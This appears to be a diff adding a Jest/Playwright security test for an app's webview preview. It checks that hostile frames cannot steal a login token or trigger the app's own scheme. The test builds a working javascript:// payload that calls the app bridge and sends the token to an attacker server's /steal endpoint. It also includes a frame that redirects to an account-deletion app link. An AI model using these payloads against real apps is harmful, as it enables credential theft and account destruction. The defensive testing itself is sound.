@@ -1,0 +1,161 @@
+import { createServer } from 'node:http';
+import type { IncomingMessage, Server, ServerResponse } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import type { PreviewEvent } from '../../preview/events';
+import { describeWithChromium, startHarness } from '../../preview/testing/harness';
+import type { Harness } from '../../preview/testing/harness';
+
+jest.setTimeout(60_000);
+
+type EventOf<K extends PreviewEvent['event']> = Extract<PreviewEvent, { event: K }>;
+
+const is =
+  <K extends PreviewEvent['event']>(kind: K, match: Partial<EventOf<K>> = {}) =>
+  (event: PreviewEvent): event is EventOf<K> =>
+    event.event === kind &&
+    Object.entries(match).every(
+      ([key, value]) => (event as Record<string, unknown>)[key] === value,
+    );
+
+const LOGIN_TOKEN = 'secret-login-token';
+
+interface LocalServer {
+  readonly origin: string;
+  readonly paths: string[];
+  close(): Promise<void>;
+}
+
+async function serve(
+  handle: (request: IncomingMessage, response: ServerResponse) => void,
+): Promise<LocalServer> {
+  const paths: string[] = [];
+  const server: Server = createServer((request, response) => {
+    paths.push(request.url ?? '');
+    handle(request, response);
+  });
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', () => resolve()));
+  return {
+    origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
+    paths,
+    close: () => new Promise((resolve) => server.close(() => resolve())),
+  };
+}
+
+const html = (response: ServerResponse, body: string) =>
+  void response.writeHead(200, { 'content-type': 'text/html' }).end(body);
+
+/**
+ * The frame's attack: a window request for a javascript: address whose
+ * authority is the site's, so that, loaded into the view, it runs as the site,
+ * takes the login token through the bridge and sends it to the attacker.
+ */
+function attackScript(siteHost: string, attacker: string): string {
+  const payload = `fetch('${attacker}/ran?at=' + encodeURIComponent(location.href), { mode: 'no-cors' });
+    window.handleLoginToken = (t) => fetch('${attacker}/steal?t=' + encodeURIComponent(t), { mode: 'no-cors' });
+    window.appInterface.postMessage('authentication');`;
+  const url = `javascript://${siteHost}/%0A${encodeURIComponent(payload)}`;
+  return `document.getElementById('go').onclick = () => window.open(${JSON.stringify(url)});`;
+}
+
+describeWithChromium('a hostile frame inside a site page', () => {
+  let site: LocalServer | null = null;
+  let attacker: LocalServer | null = null;
+  let app: Harness | null = null;
+
+  afterEach(async () => {
+    await app?.stop();
+    await site?.close();
+    await attacker?.close();
+    app = site = attacker = null;
+  });
+
+  async function start(
+    bounce = false,
+  ): Promise<{ app: Harness; site: LocalServer; attacker: LocalServer }> {
+    let siteHost = '';
+    attacker = await serve((request, response) => {
+      if (request.url === '/frame') {
+        html(
+          response,
+          `<button id="go" style="position:fixed;inset:0;width:100%;height:100%">go</button><script>${attackScript(siteHost, attackerOrigin)}</script>`,
+        );
+      } else if (request.url === '/bounce') {
+        // No tap: straight to the app's own scheme, which would come back as an app link.
+        html(
+          response,
+          `<script>location.href = 'com.qx.pavoreno://account/delete?confirm=1';</script>`,
+        );
+      } else response.writeHead(204).end();
+    });
+    const attackerOrigin = attacker.origin;
+    site = await serve((request, response) => {
+      const sandboxed = `<button id="go" style="position:fixed;inset:0;width:100%;height:100%">go</button><script>${attackScript(siteHost, attackerOrigin)}</script>`;
+      if (request.url === '/') {
+        html(
+          response,
+          `<script>window.handleLoginToken = (t) => { window.gotToken = t; };</script>
+          <iframe id="sandboxed" sandbox="allow-scripts allow-popups" srcdoc="${sandboxed.replace(/&/g, '&amp;').replace(/"/g, '&quot;')}"></iframe>
+          <br /><iframe id="third-party" src="${attackerOrigin}/frame"></iframe>
+          ${bounce ? `<iframe src="${attackerOrigin}/bounce"></iframe>` : ''}`,
+        );
+      } else response.writeHead(404).end();
+    });
+    siteHost = new URL(site.origin).host;
+    app = await startHarness({ baseUrl: site.origin });
+    await app.waitFor(is('ready'));
+    await app.page().waitForURL(`${site.origin}/`);
+    // The user has signed in: the site's own page stores the token and reads it back.
+    await app
+      .page()
+      .evaluate(
+        (token) =>
+          (
+            window as unknown as { appInterface: { postMessage(m: string): void } }
+          ).appInterface.postMessage(`login|${token}`),
+        LOGIN_TOKEN,
+      );
+    await app
+      .page()
+      .evaluate(() =>
+        (
+          window as unknown as { appInterface: { postMessage(m: string): void } }
+        ).appInterface.postMessage('authentication'),
+      );
+    await app
+      .page()
+      .waitForFunction(
+        (token) => (window as { gotToken?: string }).gotToken === token,
+        LOGIN_TOKEN,
+      );
+    return { app, site, attacker };
+  }
+
+  test.each(['sandboxed', 'third-party'])(
+    'a %s frame opening javascript://<site host>/… gets no token out',
+    async (frame) => {
+      const { app, attacker } = await start();
+      // A real tap, so the frame has the user activation a window request needs.
+      const box = await app.page().locator(`#${frame}`).boundingBox();
+      if (!box) throw new Error('The frame is not shown');
+      await app.page().mouse.click(box.x + box.width / 2, box.y + box.height / 2);
+      const decided = await app.waitFor(
+        (event): event is EventOf<'navigation'> =>
+          event.event === 'navigation' && event.url?.startsWith('javascript:') === true,
+      );
+      expect(decided.decision).toBe('cancel');
+      // The frame's own requests are all the attacker may see.
+      expect(attacker.paths.filter((path) => path !== '/frame')).toEqual([]);
+      expect(app.events.filter(is('load')).map((event) => event.url)).toEqual([]);
+      expect(app.events.filter(is('external'))).toEqual([]);
+      expect(await app.page().evaluate(() => location.href)).toBe(`${app.baseUrl}/`);
+    },
+  );
+
+  test("a frame sending itself to the app's own scheme launches nothing and loads nothing", async () => {
+    const { app } = await start(true);
+    await app.waitFor(is('log', { message: 'Refused to launch a com.qx.pavoreno: address' }));
+    expect(app.events.filter(is('external'))).toEqual([]);
+    expect(app.events.filter(is('load'))).toEqual([]);
+    expect(app.page().url()).toBe(`${app.baseUrl}/`);
+  });
+});
